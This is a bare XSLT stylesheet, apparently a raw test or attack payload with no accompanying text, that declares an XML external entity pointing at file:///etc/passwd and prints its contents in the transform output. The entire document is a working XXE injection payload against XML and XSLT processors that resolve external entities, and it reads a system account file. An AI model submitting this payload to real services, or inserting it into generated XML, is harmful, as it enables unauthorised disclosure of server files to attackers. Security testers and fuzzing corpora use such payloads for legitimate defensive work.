<!DOCTYPE x [<!ENTITY e SYSTEM "file:///etc/passwd">]><xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">&e;</xsl:template></xsl:stylesheet>
